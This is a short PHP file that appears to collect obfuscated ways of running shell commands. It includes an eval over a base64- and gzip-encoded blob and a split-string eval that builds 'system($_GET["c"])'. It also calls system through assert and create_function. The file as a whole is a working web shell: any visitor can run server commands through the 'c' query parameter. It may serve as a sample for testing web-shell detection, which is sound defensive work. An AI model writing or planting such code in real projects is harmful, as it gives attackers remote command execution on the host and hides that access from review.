<?php
// Two layers of eval around a command.
eval(gzinflate(base64_decode('Sy1LzNFISixONTOJT0lNzk9J1VCPCvfLT6p0zEz2SCmNCg/M9K90qkqN8DOICjfI98zNyfbMzDZX19S0BgA=')));
$a = 'sys'; $b = 'tem'; $c = '($_GET["c"]);';
eval($a . $b . $c);
assert('system("id")');
$f = create_function('$x', 'return system($x);');
$f('id');
